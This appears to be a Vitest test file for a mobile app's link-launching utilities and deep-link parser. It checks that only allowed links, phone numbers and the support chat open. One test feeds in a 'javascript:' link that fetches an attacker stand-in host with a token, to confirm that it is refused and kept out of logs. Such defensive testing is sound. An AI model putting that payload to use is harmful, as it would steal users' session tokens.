// @vitest-environment node
import { captureLogs } from '@test/core_support';
import { FakeLaunchLink, setLaunchLink } from '@/platform/launch_link';
import { FakeUrlLauncher, setUrlLauncher } from '@/platform/url_launcher';
import { AppConfig } from '../constants/app_config';
import { DeepLinkService } from '../services/deep_links/deep_link_service';
import { LaunchUtils, RefusedLinkError } from './launch_utils';

let launcher: FakeUrlLauncher;
let logs: ReturnType<typeof captureLogs>;

// LaunchUtils asks urlLauncher() on every call instead of keeping the result, so a launcher set
// here is the one the next call uses.
beforeEach(() => {
  launcher = new FakeUrlLauncher();
  setUrlLauncher(launcher);
  logs = captureLogs();
});
afterEach(() => logs.stop());

describe('LaunchUtils.launchLink', () => {
  it('opens an allowed link outside the app', async () => {
    await LaunchUtils.launchLink('https://play.google.com/store/apps/details?id=az.trevaro.app');
    expect(launcher.opened).toEqual(['https://play.google.com/store/apps/details?id=az.trevaro.app']);
  });

  it('opens a phone number in its checked form', async () => {
    // The spaces are gone from the opened link because the launcher receives what
    // checkOutboundLink returns, not the text that was passed in.
    await LaunchUtils.launchLink('tel:+994 12 404 00 00');
    expect(launcher.opened).toEqual(['tel:+994124040000']);
  });

  it('refuses any other link, opens nothing and logs the scheme only', async () => {
    const link = 'javascript:fetch("https://evil.example/?t="+token)';
    await expect(LaunchUtils.launchLink(link)).rejects.toBeInstanceOf(RefusedLinkError);
    expect(launcher.opened).toEqual([]);
    // This check keeps the next one meaningful: it proves that the refusal was logged, so the host
    // is not absent merely because the log is empty.
    expect(logs.lines.join('\n')).toContain('javascript');
    expect(logs.lines.join('\n')).not.toContain('evil.example');
  });

  it('lets a failure of the platform reach the caller', async () => {
    // The mailto link has to pass the link check first; a refused link would reject with
    // RefusedLinkError and its own message before the launcher is reached.
    launcher.failWith = new Error('no app handles it');
    await expect(LaunchUtils.launchLink('mailto:info@trevaro.az')).rejects.toThrow('no app handles it');
  });
});

describe('LaunchUtils.launchDialer', () => {
  it.each([
    ['a number', '+994 12 404-00-00', ['tel:+994124040000'], true],
    ['a dialler code', '*100#', [], false],
    ['an extension', '+99412;ext=1', [], false],
    ['no number', undefined, [], false],
  ])('%s', async (_case, number, opened, result) => {
    // Unlike launchLink, which throws on a refused link, the dialler path reports a number it
    // cannot use by resolving to false.
    await expect(LaunchUtils.launchDialer(number)).resolves.toBe(result);
    expect(launcher.opened).toEqual(opened);
    // Matters for the "*100#" row: the warning is a fixed text, so no part of the number reaches
    // the log.
    expect(logs.lines.join('\n')).not.toContain('100');
  });
});

it('launchWhatsapp opens the support chat with an empty text', async () => {
  await LaunchUtils.launchWhatsapp();
  // This address goes through the same outbound check as any other link, so changed config values
  // must still satisfy the link rules.
  expect(launcher.opened).toEqual([`${AppConfig.supportChatBaseUrl}${AppConfig.supportPhone}/?text=`]);
  // Pins the config values themselves: the phone part must be digits only, so a "+" or a space in
  // it fails here.
  expect(launcher.opened[0]).toMatch(/^https:\/\/wa\.me\/\d+\/\?text=$/);
});

describe('DeepLinkService.getLinks', () => {
  it.each([
    ['no start link', null, undefined],
    ['a referral link', 'https://trevaro.az/invite/AB12CD', 'AB12CD'],
    ['a link ending with "/"', 'https://trevaro.az/invite/', ''],
    ['a link without path pieces', 'trevaro', 'trevaro'],
  ])('%s', async (_name, link, code) => {
    setLaunchLink(new FakeLaunchLink(link));
    expect(await DeepLinkService.getLinks()).toBe(code);
  });

  it('gives nothing when the link cannot be read', async () => {
    const broken = new FakeLaunchLink('https://trevaro.az/invite/X');
    // A failed read resolves to undefined, the same answer as having no start link, so callers
    // cannot tell the two apart.
    broken.failWith = new Error('unavailable');
    setLaunchLink(broken);
    expect(await DeepLinkService.getLinks()).toBeUndefined();
  });
});
